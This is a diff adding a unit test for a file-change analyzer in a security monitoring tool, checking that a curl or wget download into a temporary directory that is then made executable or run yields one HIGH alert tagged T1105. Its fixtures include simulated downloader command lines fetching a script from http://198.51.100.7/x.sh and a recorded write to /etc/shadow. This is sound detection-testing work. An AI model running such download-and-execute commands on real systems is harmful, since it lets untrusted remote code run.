@@ -1,11 +1,16 @@
 #include "collectors/files/change_analysis.h"
 
 #include <gtest/gtest.h>
+#include <sys/stat.h>
 
+#include <filesystem>
 #include <nlohmann/json.hpp>
+#include <thread>
 
+#include "base/files.h"
 #include "event_view.h"
 #include "logcapture.h"
+#include "testutil.h"
 
 namespace kesti::collectors {
 namespace {
@@ -416,6 +421,119 @@ TEST(ChangeAnalyzer, LostChangesAreOneEventPerMinuteAndAFullQueueDropsAfterThree
   full.recordChangeWithActor("/etc/shadow", "write", 0, r.host);
   EXPECT_EQ(ChangeAnalyzer::LostAlerts(), before + 1);
   EXPECT_TRUE(logs.WaitFor("[filesystem] ⚠ ALERTE PERDUE (HIGH) après 3s d'attente"));
+}
+
+// A file a downloader wrote in a temporary directory, then given an execute bit or run, is one
+// HIGH alert (T1105) naming both steps; a file any other program wrote, or one removed since, is
+// none.
+TEST(ChangeAnalyzer, ADownloadToATemporaryDirectoryThenRunIsAlerted) {
+  std::string tmpl = "/tmp/kesti-dl-XXXXXX";
+  ASSERT_NE(::mkdtemp(tmpl.data()), nullptr);
+  const std::string dir = tmpl;
+  struct Cleanup {
+    std::string dir;
+    ~Cleanup() { std::filesystem::remove_all(dir); }
+  } cleanup{dir};
+  // A live process the registry has not heard of, named as a downloader.
+  std::filesystem::copy_file("/usr/bin/sleep", dir + "/curl");
+  const pid_t unheard = testing::Spawn({dir + "/curl", "30"});
+  testing::ChildGuard guard(unheard);
+  for (auto until = std::chrono::steady_clock::now() + 10s;
+       base::ReadFile("/proc/" + std::to_string(unheard) + "/comm").value_or("") != "curl\n";) {
+    ASSERT_LT(std::chrono::steady_clock::now(), until);
+    std::this_thread::yield();
+  }
+
+  struct Case {
+    std::string name;
+    std::string writer;  // "" for none in the registry
+    int32_t writer_pid;  // 0: the write is told without its author (inotify)
+    std::vector<std::string> ops;
+    std::string then;  // "chmod 755", "chmod 644", "exec"
+    base::Duration later;
+    std::string alert;  // the signal, "" for none
+  } cases[] = {
+      {"curl-chmod",
+       "curl",
+       5001,
+       {"create", "write", "write"},
+       "chmod 755",
+       1s,
+       "temp_download_made_executable"},
+      {"wget-run", "wget", 5002, {"create", "write"}, "exec", 2s, "temp_download_executed"},
+      {"cp-chmod", "cp", 5003, {"create", "write"}, "chmod 755", 1s, ""},
+      {"removed", "curl", 5004, {"create", "write", "delete"}, "chmod 755", 1s, ""},
+      {"not-executable", "curl", 5005, {"create", "write"}, "chmod 644", 1s, ""},
+      {"too-late", "curl", 5006, {"create"}, "chmod 755", 11min, ""},
+      {"unheard",
+       "",
+       unheard,
+       {"create", "write"},
+       "chmod 755",
+       1s,
+       "temp_download_made_executable"},
+      {"by-inotify", "curl", 0, {"create", "write"}, "exec", 1s, "temp_download_executed"},
+  };
+  int32_t next_pid = 6000;
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    Rig r;
+    const std::string path = dir + "/" + c.name + ".sh";
+    ASSERT_TRUE(base::WriteFileAtomic(path, "#!/bin/sh\n", 0644));
+    if (!c.writer.empty()) {
+      collector::ProcExec w;
+      w.pid = c.writer_pid > 0 ? c.writer_pid : next_pid++;
+      w.name = c.writer;
+      w.exe = "/usr/bin/" + c.writer;
+      w.cmdline = c.writer + " -o " + path + " http://198.51.100.7/x.sh";
+      w.At = *r.now - 1s;
+      r.reg->Record(w);
+    }
+    for (const auto& op : c.ops) r.a.recordChangeWithActor(path, op, c.writer_pid, r.host);
+    if (std::find(c.ops.begin(), c.ops.end(), "delete") != c.ops.end()) {
+      r.a.recordChangeWithActor(path, "create", 7000, r.host);  // anything else: not a download
+    }
+    *r.now += c.later;
+    if (c.then == "exec") {
+      r.a.recordExecution(path, 7001, r.host);
+    } else {
+      ::chmod(path.c_str(), c.then == "chmod 755" ? 0755 : 0644);
+      r.a.recordModeChange(path, 0, r.host);
+    }
+    auto got = r.alerts();
+    if (c.alert.empty()) {
+      EXPECT_TRUE(got.empty()) << got.front()->summary;
+      continue;
+    }
+    ASSERT_EQ(got.size(), 1u);
+    EXPECT_EQ(got[0]->severity, ucef::Severity::kHigh);
+    const std::string tool = c.writer.empty() ? "curl" : c.writer;
+    EXPECT_EQ(got[0]->summary,
+              "Fichier téléchargé par " + tool + " dans un répertoire temporaire puis " +
+                  (c.then == "exec" ? "exécuté" : "rendu exécutable") + " : " + path);
+    auto d = Details(got[0]);
+    EXPECT_EQ(d["signal_type"], c.alert);
+    EXPECT_EQ(d["mitre_technique"], "T1105");
+    EXPECT_EQ(d["mitre_tactic"], "command_and_control");
+    EXPECT_EQ(d["downloader"], tool);
+    ASSERT_EQ(d["steps"].size(), 2u);
+    EXPECT_EQ(d["steps"][0]["step"], "download");
+    EXPECT_EQ(d["steps"][0]["operation"], "create");
+    EXPECT_EQ(d["steps"][0]["name"], tool);
+    if (c.writer_pid > 0) {
+      EXPECT_EQ(d["steps"][0]["pid"], c.writer_pid);
+    }
+    EXPECT_EQ(d["steps"][1]["step"], c.then == "exec" ? "exec" : "chmod");
+    if (c.then != "exec") {
+      EXPECT_EQ(d["steps"][1]["mode"], "0755");
+    }
+    ASSERT_EQ(d["recent_events"].size(), 2u);
+    EXPECT_EQ(d["recent_events"][0]["operation"], "create");
+    EXPECT_EQ(d["recent_events"][1]["operation"], c.then == "exec" ? "exec" : "attrib");
+    // One alert per download: running it after the chmod says nothing more.
+    r.a.recordExecution(path, 7002, r.host);
+    EXPECT_TRUE(r.alerts().empty());
+  }
 }
 
 }  // namespace
